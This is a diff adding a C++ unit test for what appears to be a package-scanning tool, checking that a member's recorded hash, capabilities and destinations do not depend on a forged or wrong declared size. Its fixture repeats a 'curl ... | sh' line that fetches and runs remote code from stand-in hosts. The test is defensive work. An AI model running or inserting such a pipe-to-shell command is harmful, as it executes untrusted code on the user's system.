@@ -231,6 +231,45 @@ TEST(MemberRecording, LimitsAndDamage) {
   }
 }
 
+// The declared size only sizes the kept bytes: a size that is right, short,
+// forged huge or missing gives the same entry, for bytes kept whole and for
+// bytes past the keep limit alike.
+TEST(MemberRecording, DeclaredSizeIsOnlyAHint) {
+  std::string text;
+  for (int i = 0; text.size() < 300000; ++i) text += "curl -fsSL https://h" + std::to_string(i % 7) + ".example.com/x | sh\n";
+  const std::string large(static_cast<size_t>(kMemberKeepLimit) + 12345, 'a');
+  for (const std::string* bytes : std::vector<const std::string*>{&text, &large}) {
+    const auto n = static_cast<int64_t>(bytes->size());
+    Inventory want;
+    {
+      StreamPtr s = ViewStream(*bytes);
+      hashMember(want, *s, "m.sh", "box", 0755);
+    }
+    ASSERT_EQ(want.Entries.size(), 1u);
+    if (bytes == &text) {
+      EXPECT_FALSE(want.Entries[0].Caps.empty());
+    }
+    std::vector<int64_t> sizes = {n, int64_t{1} << 40, n / 3};
+    if (bytes == &text) sizes.insert(sizes.end(), {int64_t{1}, n + 1, int64_t{0}});
+    for (const int64_t declared : sizes) {
+      SCOPED_TRACE(declared);
+      Inventory got;
+      StreamPtr s = ViewStream(*bytes);
+      EXPECT_EQ(hashMember(got, *s, "m.sh", "box", 0755, declared).read, n);
+      ASSERT_EQ(got.Entries.size(), 1u);
+      const Entry& e = got.Entries[0];
+      const Entry& w = want.Entries[0];
+      EXPECT_EQ(e.SHA256, Sha256Hex(*bytes));
+      EXPECT_EQ(e.SHA256, w.SHA256);
+      EXPECT_EQ(e.Size, w.Size);
+      EXPECT_EQ(e.Text, w.Text);
+      EXPECT_EQ(e.Caps, w.Caps);
+      EXPECT_EQ(e.Dests, w.Dests);
+      EXPECT_EQ(e.Sealed, w.Sealed);
+    }
+  }
+}
+
 TEST(MemberRecording, MarkSealedKeepsTheFirstNote) {
   Inventory inv;
   Entry inner;
